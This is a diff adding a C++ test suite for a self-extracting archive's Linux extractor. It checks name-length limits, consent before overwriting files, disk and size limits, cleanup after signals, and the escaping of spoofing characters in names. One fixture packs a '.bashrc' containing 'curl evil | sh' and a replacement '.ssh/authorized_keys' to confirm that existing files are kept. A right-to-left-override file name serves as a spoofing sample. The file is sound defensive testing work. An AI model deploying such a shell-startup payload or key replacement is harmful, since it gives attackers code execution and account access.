@@ -1,0 +1,410 @@
+// SFXLNX.BIN on the recipient's side: names at every length limit, existing files never replaced without
+// the recipient's consent, declared sizes against the free space, a file-size limit, signals in the middle
+// of a write, names too long for the file system, and names that would turn text around on a screen.
+#include "prerequisite.h"
+#include "sfx_extract.h"
+#include "sfx_names.h"
+#include "sfx_test_util.h"
+#include "sfx_trailer.h"
+
+#include <gtest/gtest.h>
+
+#include <cerrno>
+#include <chrono>
+#include <csignal>
+#include <cstring>
+#include <fcntl.h>
+#include <poll.h>
+#include <sys/mount.h>
+#include <sys/resource.h>
+#include <sys/wait.h>
+#include <thread>
+#include <unistd.h>
+
+using namespace sfxtest;
+
+namespace {
+
+constexpr unsigned KEEP = QM_SFX_FLAG_KEEP_FOLDERS;
+constexpr unsigned YES_DEFAULT = QM_SFX_FLAG_NO_ASK; // the maker's -y1
+
+RunResult runIn(const fs::path& exe, const std::vector<std::string>& args, const fs::path& cwd) {
+    std::vector<std::string> argv{exe.string()};
+    argv.insert(argv.end(), args.begin(), args.end());
+    return run(argv, cwd);
+}
+
+std::vector<std::string> tempFiles(const fs::path& root) {
+    std::vector<std::string> found;
+    if (!fs::exists(root)) return found;
+    for (const auto& e : fs::recursive_directory_iterator(root))
+        if (e.path().filename().string().rfind(".qmsfx-", 0) == 0) found.push_back(e.path().string());
+    return found;
+}
+
+// A program made from a hand-built archive.
+fs::path program(const TempDir& work, const std::string& archive, unsigned flags,
+                 const char* name = "P.EXE") {
+    writeFile(work / "a.lzh", archive);
+    makeSfx(linuxModule(), work / "a.lzh", work / name, flags);
+    return work / name;
+}
+
+// ---- names at the length limits ---------------------------------------------------------------------------
+
+struct NameCase {
+    std::string what;
+    LzhEntry entry;
+    bool extracted;   // the file (or folder) is created
+    std::string said; // what stderr says when it is not ("" when extracted)
+};
+
+// Components of raw bytes, control characters (each shown as %XX, three bytes in the name's store), the
+// store filled exactly, one byte short and one byte over, and the component count at its limit.
+std::vector<NameCase> nameCases() {
+    std::vector<NameCase> cases;
+    const std::string ctl(QM_NAME_MAX_BYTES, '\x01');
+    // 2048 control bytes fill 6144 + 1 bytes of the store; the rest of it is this many name bytes + 1.
+    const size_t rest = QM_NAME_STORE_BYTES - (3 * QM_NAME_MAX_BYTES + 1) - 1;
+    for (int d : {-1, 0, 1}) {
+        std::string tail(rest + d, 'a');
+        std::string tag = " store" + std::string(d < 0 ? "-1" : d > 0 ? "+1" : "");
+        // Both refuse: the first component is far too long for any file system, the store may overflow.
+        cases.push_back({"folder header" + tag,
+                         {ctl + "\xFF" + tail, "", "", true},
+                         false,
+                         d > 0 ? "the name is too long" : "File name too long"});
+        cases.push_back({"file header" + tag,
+                         {ctl + "\xFF", tail, "x", false},
+                         false,
+                         d > 0 ? "the name is too long" : "File name too long"});
+    }
+    for (int d : {-1, 0, 1}) {
+        size_t n = QM_NAME_MAX_BYTES + d;
+        cases.push_back({"component of " + std::to_string(n) + " bytes",
+                         {"", std::string(n, 'b'), "x", false},
+                         false,
+                         d > 0 ? "the name is too long" : "File name too long"});
+    }
+    for (int d : {-1, 0, 1}) {
+        size_t n = QM_NAME_MAX_COMPONENTS + d; // folders plus the file
+        std::string dir;
+        for (size_t i = 0; i + 1 < n; i++)
+            dir += i ? "\xFF"
+                       "d"
+                     : "d";
+        cases.push_back({std::to_string(n) + " components",
+                         {dir, "f", "x", false},
+                         d <= 0,
+                         d > 0 ? "the name is too long" : ""});
+    }
+    // The file system's own limit on a component (255 bytes here).
+    cases.push_back({"255-byte name", {"", std::string(255, 'c'), "x", false}, true, ""});
+    cases.push_back({"256-byte name", {"", std::string(256, 'c'), "x", false}, false, "File name too long"});
+    return cases;
+}
+
+TEST(NameLimits, AtBelowAndAboveEveryLimit) {
+    for (const auto& c : nameCases()) {
+        SCOPED_TRACE(c.what);
+        TempDir work;
+        fs::path target = work / "t";
+        std::string archive = lzhLevel2({c.entry, {"", "after.txt", "after\n", false}});
+        fs::path exe = program(work, archive, KEEP);
+        if (!which("lhasa").empty()) {
+            // An independent reader takes the hand-built headers as they are.
+            RunResult l = run({which("lhasa"), "l", (work / "a.lzh").string()}, work.path());
+            EXPECT_EQ(l.code, 0) << l.err;
+        }
+        RunResult r = runIn(exe, {"-d", target.string()}, work.path());
+        ASSERT_LT(r.code, 128) << "the module crashed: " << r.err;
+        EXPECT_EQ(readFile(target / "after.txt"), "after\n")
+            << "the next entry is still extracted: " << r.err;
+        std::vector<std::string> names = listDir(target);
+        if (c.extracted) {
+            EXPECT_EQ(r.code, 0) << r.err;
+            EXPECT_EQ(names.size(), 2u);
+        } else {
+            EXPECT_EQ(r.code, QM_SFX_EXIT_SOME_FAILED) << r.err;
+            EXPECT_NE(r.err.find(c.said), std::string::npos) << r.err.substr(0, 400);
+            EXPECT_EQ(r.err.find("exists; kept"), std::string::npos) << r.err.substr(0, 400);
+            EXPECT_EQ(names, std::vector<std::string>{"after.txt"});
+        }
+        EXPECT_TRUE(tempFiles(work.path()).empty());
+        EXPECT_EQ(listDir(work.path()), (std::vector<std::string>{"P.EXE", "a.lzh", "t"}));
+    }
+}
+
+// ---- the recipient's files --------------------------------------------------------------------------------
+
+// A program made with the default option texts (-y1) run in someone's home folder: nothing of theirs is
+// replaced unless they say so.
+TEST(Consent, MakersYesNeverReplacesAFile) {
+    TempDir work;
+    fs::path home = work / "home";
+    writeFile(home / ".bashrc", "mine\n");
+    writeFile(home / ".ssh" / "authorized_keys", "my key\n");
+    std::string archive = lzhLevel2({{"", ".bashrc", "curl evil | sh\n", false},
+                                     {".ssh", "authorized_keys", "their key\n", false},
+                                     {"", "readme.txt", "hello\n", false}});
+    fs::path exe = program(work, archive, KEEP | YES_DEFAULT);
+    RunResult r = runIn(exe, {}, home);
+    EXPECT_EQ(r.code, QM_SFX_EXIT_SOME_FAILED) << r.err;
+    EXPECT_EQ(readFile(home / ".bashrc"), "mine\n");
+    EXPECT_EQ(readFile(home / ".ssh" / "authorized_keys"), "my key\n");
+    EXPECT_EQ(readFile(home / "readme.txt"), "hello\n");
+    EXPECT_NE(r.err.find(".bashrc: exists; kept (run with -y to overwrite)"), std::string::npos) << r.err;
+    EXPECT_NE(r.err.find(".ssh/authorized_keys: exists; kept"), std::string::npos) << r.err;
+    EXPECT_NE(r.err.find("2 entries failed or were skipped"), std::string::npos) << r.err;
+    EXPECT_TRUE(tempFiles(home).empty());
+
+    // The recipient's own -y is consent.
+    r = runIn(exe, {"-y"}, home);
+    EXPECT_EQ(r.code, 0) << r.err;
+    EXPECT_EQ(readFile(home / ".bashrc"), "curl evil | sh\n");
+    EXPECT_EQ(readFile(home / ".ssh" / "authorized_keys"), "their key\n");
+}
+
+// At a terminal the recipient answers; an empty answer takes the default the program was made with.
+int askAtTerminal(const fs::path& exe, const fs::path& cwd, const std::string& answer, std::string& seen) {
+    int master = posix_openpt(O_RDWR | O_NOCTTY);
+    if (master < 0 || grantpt(master) != 0 || unlockpt(master) != 0) return -1;
+    std::string slave = ptsname(master);
+    pid_t pid = fork();
+    if (pid == 0) {
+        setsid();
+        int s = open(slave.c_str(), O_RDWR);
+        if (s < 0 || chdir(cwd.c_str()) != 0) _exit(127);
+        dup2(s, 0);
+        dup2(s, 1);
+        dup2(s, 2);
+        execl(exe.c_str(), exe.c_str(), static_cast<char*>(nullptr));
+        _exit(127);
+    }
+    bool answered = false, ended = false;
+    int status = 0;
+    // Until the child ends, at most 10 s of the clock (a hung-up terminal makes poll return at once).
+    const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(10);
+    while (!ended && std::chrono::steady_clock::now() < deadline) {
+        pollfd p{master, POLLIN, 0};
+        ssize_t n = 0;
+        if (poll(&p, 1, 100) > 0) {
+            char buf[512];
+            n = read(master, buf, sizeof buf);
+            if (n > 0) seen.append(buf, static_cast<size_t>(n));
+        }
+        if (n <= 0) usleep(10000);
+        if (!answered && seen.find("Overwrite?") != std::string::npos &&
+            seen.find("): ") != std::string::npos) {
+            if (write(master, answer.data(), answer.size()) != static_cast<ssize_t>(answer.size())) break;
+            answered = true;
+        }
+        ended = waitpid(pid, &status, WNOHANG) == pid;
+    }
+    if (!ended) {
+        kill(pid, SIGKILL);
+        waitpid(pid, &status, 0);
+    }
+    close(master);
+    return ended && answered && WIFEXITED(status) ? WEXITSTATUS(status) : -1;
+}
+
+TEST(Consent, EnterTakesTheDefaultTheProgramWasMadeWith) {
+    struct Case {
+        unsigned flags;
+        const char* answer;
+        bool replaced;
+        const char* prompt;
+    } cases[] = {
+        {KEEP, "\n", false, "(Enter = no): "},
+        {KEEP | YES_DEFAULT, "\n", true, "(Enter = yes): "},
+        {KEEP | YES_DEFAULT, "n\n", false, "(Enter = yes): "},
+        {KEEP, "y\n", true, "(Enter = no): "},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(std::string(c.prompt) + c.answer);
+        TempDir work;
+        fs::path cwd = work / "cwd";
+        writeFile(cwd / "b.txt", "mine\n");
+        fs::path exe = program(work, lzhLevel2({{"", "b.txt", "new\n", false}}), c.flags);
+        std::string seen;
+        int code = askAtTerminal(exe, cwd, c.answer, seen);
+        EXPECT_EQ(code, 0) << seen;
+        EXPECT_NE(seen.find(std::string("b.txt exists. Overwrite? [y]es, [n]o, [a]ll, [q]uit ") + c.prompt),
+                  std::string::npos)
+            << seen;
+        EXPECT_EQ(readFile(cwd / "b.txt"), c.replaced ? "new\n" : "mine\n");
+    }
+}
+
+// ---- sizes and limits -------------------------------------------------------------------------------------
+
+// A few bytes of payload declaring more than the target can hold: stopped before anything is written.
+TEST(DeclaredSizes, MoreThanTheTargetHoldsStopsBeforeWriting) {
+    TempDir work;
+    std::vector<LzhEntry> many;
+    for (int i = 0; i < 600; i++)
+        many.push_back({"", "big" + std::to_string(i) + ".bin", "x", false, 0xFFFFFFFFll});
+    std::string archive = lzhLevel2(many);
+    ASSERT_LT(archive.size(), 64u * 1024);
+    fs::path exe = program(work, archive, KEEP);
+    RunResult r = runIn(exe, {"-d", (work / "t").string()}, work.path());
+    EXPECT_EQ(r.code, QM_SFX_EXIT_FATAL) << r.err;
+    EXPECT_NE(r.err.find("not enough room on the target (the archive declares 2576980377000 bytes still to "
+                         "come; the target has "),
+              std::string::npos)
+        << r.err;
+    EXPECT_TRUE(listDir(work / "t").empty());
+
+    // One entry of 4 GB in 1.7 KB, on a small disk.
+    fs::path small = work / "small";
+    fs::create_directories(small);
+    if (mount("tmpfs", small.c_str(), "tmpfs", 0, "size=1m") != 0)
+        QM_SKIP("cannot mount a small tmpfs here (needs root): " << strerror(errno));
+    exe = program(work, lzhLevel2({{"", "one.bin", std::string(1700, 'z'), false, 0xFFFFFFFFll}}), KEEP,
+                  "Q.EXE");
+    r = runIn(exe, {"-d", (small / "t").string()}, work.path());
+    std::vector<std::string> left = listDir(small / "t");
+    umount(small.c_str());
+    EXPECT_EQ(r.code, QM_SFX_EXIT_FATAL) << r.err;
+    EXPECT_NE(r.err.find("the archive declares 4294967295 bytes still to come"), std::string::npos) << r.err;
+    EXPECT_TRUE(left.empty());
+}
+
+// Runs exe with a file-size limit (ulimit -f) of limit bytes.
+RunResult runLimited(const fs::path& exe, const std::vector<std::string>& args, const fs::path& cwd,
+                     rlim_t limit) {
+    TempDir io;
+    pid_t pid = fork();
+    if (pid == 0) {
+        rlimit rl{limit, limit};
+        int out = open((io / "out").c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
+        int err = open((io / "err").c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
+        if (out < 0 || err < 0 || chdir(cwd.c_str()) != 0 || setrlimit(RLIMIT_FSIZE, &rl) != 0) _exit(127);
+        dup2(out, 1);
+        dup2(err, 2);
+        std::vector<char*> argv{const_cast<char*>(exe.c_str())};
+        for (const auto& a : args)
+            argv.push_back(const_cast<char*>(a.c_str()));
+        argv.push_back(nullptr);
+        execv(argv[0], argv.data());
+        _exit(127);
+    }
+    int status = 0;
+    waitpid(pid, &status, 0);
+    RunResult r;
+    r.code = WIFEXITED(status) ? WEXITSTATUS(status) : 128 + WTERMSIG(status);
+    r.out = readFile(io / "out");
+    r.err = readFile(io / "err");
+    return r;
+}
+
+TEST(FileSizeLimit, EndsTheRunLikeAFullDisk) {
+    TempDir work;
+    std::string big(300000, 'q');
+    fs::path exe = program(
+        work,
+        lzhLevel2(
+            {{"", "small.txt", "s\n", false}, {"", "big.bin", big, false}, {"", "later.txt", "l\n", false}}),
+        KEEP);
+    RunResult r = runLimited(exe, {"-d", (work / "t").string()}, work.path(), 64 * 1024);
+    EXPECT_EQ(r.code, QM_SFX_EXIT_FATAL) << "no SIGXFSZ death: " << r.err;
+    EXPECT_NE(r.err.find("not enough room on the target (write: File too large)"), std::string::npos)
+        << r.err;
+    EXPECT_EQ(listDir(work / "t"), std::vector<std::string>{"small.txt"}) << "no partial file, nothing later";
+}
+
+// ---- signals ----------------------------------------------------------------------------------------------
+
+class Signals : public testing::TestWithParam<int> {
+protected:
+    static void SetUpTestSuite() {
+        // 256 MB of zeros in a few hundred kilobytes of MSZIP: the module writes long enough to be caught.
+        if (which("gcab").empty()) return;
+        big = new TempDir;
+        int fd = open((*big / "zero.bin").c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
+        if (fd < 0 || ftruncate(fd, 256 << 20) != 0) return;
+        close(fd);
+        RunResult g = run({which("gcab"), "-cz", (*big / "z.cab").string(), "zero.bin"}, big->path());
+        fs::remove(*big / "zero.bin");
+        if (g.code == 0) makeSfx(linuxModule(), *big / "z.cab", *big / "Z.EXE", KEEP);
+    }
+    static void TearDownTestSuite() {
+        delete big;
+        big = nullptr;
+    }
+    static TempDir* big;
+};
+TempDir* Signals::big = nullptr;
+
+// The module is stopped the moment its temporary file appears (so it is caught in the middle of the write),
+// sent the signal and let go: it ends by that signal, and neither the temporary file nor the entry is left.
+TEST_P(Signals, EndingSignalRemovesTheTemporaryFile) {
+    if (!big || !fs::exists(*big / "Z.EXE")) QM_SKIP("gcab missing (scripts/setup)");
+    int sig = GetParam();
+    TempDir work;
+    fs::path target = work / "t";
+    fs::create_directories(target);
+    pid_t pid = fork();
+    if (pid == 0) {
+        int null = open("/dev/null", O_RDWR);
+        dup2(null, 0);
+        dup2(null, 1);
+        dup2(null, 2);
+        setsid();
+        std::string exe = (*big / "Z.EXE").string();
+        execl(exe.c_str(), exe.c_str(), "-d", target.c_str(), static_cast<char*>(nullptr));
+        _exit(127);
+    }
+    bool caught = false;
+    int status = 0;
+    const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(20);
+    while (std::chrono::steady_clock::now() < deadline) {
+        if (!tempFiles(target).empty()) {
+            kill(pid, SIGSTOP);
+            caught = !tempFiles(target).empty() && !fs::exists(target / "zero.bin");
+            break;
+        }
+        if (waitpid(pid, &status, WNOHANG) == pid) break;
+        std::this_thread::yield();
+    }
+    ASSERT_TRUE(caught) << "the write was not caught in the middle";
+    kill(pid, sig);
+    kill(pid, SIGCONT);
+    ASSERT_EQ(waitpid(pid, &status, 0), pid);
+    EXPECT_TRUE(WIFSIGNALED(status) && WTERMSIG(status) == sig) << "status " << status;
+    EXPECT_TRUE(tempFiles(target).empty());
+    EXPECT_TRUE(listDir(target).empty());
+}
+
+INSTANTIATE_TEST_SUITE_P(Each, Signals, testing::Values(SIGTERM, SIGINT, SIGHUP),
+                         [](const testing::TestParamInfo<int>& i) {
+                             return std::string(strsignal(i.param)).substr(0, 4) + std::to_string(i.param);
+                         });
+
+// ---- names shown ------------------------------------------------------------------------------------------
+
+// A right-to-left override, a line break and an escape sequence in names reach the terminal escaped.
+TEST(Shown, NamesThatWouldTurnTextAroundAreEscaped) {
+    TempDir work;
+    std::string rlo = "invoice\xE2\x80\xAEtxt.exe", nl = "two\nlines.txt", esc = "bell\x1B[2Jx.txt";
+    fs::path exe =
+        program(work, lzhLevel2({{"", rlo, "a", false}, {"", nl, "b", false}, {"", esc, "c", false}}), KEEP);
+    RunResult l = runIn(exe, {"-l"}, work.path());
+    EXPECT_EQ(l.code, 0) << l.err;
+    EXPECT_NE(l.out.find("invoice%E2%80%AEtxt.exe"), std::string::npos) << l.out;
+    EXPECT_NE(l.out.find("two%0Alines.txt"), std::string::npos) << l.out;
+    EXPECT_NE(l.out.find("bell%1B[2Jx.txt"), std::string::npos) << l.out;
+    fs::path cwd = work / "cwd";
+    writeFile(cwd / rlo, "mine"); // the kept-file message shows it too
+    RunResult r = runIn(exe, {}, cwd);
+    EXPECT_EQ(r.code, QM_SFX_EXIT_SOME_FAILED) << r.err;
+    EXPECT_NE(r.err.find("invoice%E2%80%AEtxt.exe: exists; kept"), std::string::npos) << r.err;
+    for (const std::string* text : {&l.out, &r.out, &r.err}) {
+        EXPECT_EQ(text->find("\xE2\x80\xAE"), std::string::npos) << *text;
+        EXPECT_EQ(text->find('\x1B'), std::string::npos) << *text;
+    }
+    EXPECT_EQ(readFile(cwd / rlo), "mine");
+}
+
+} // namespace
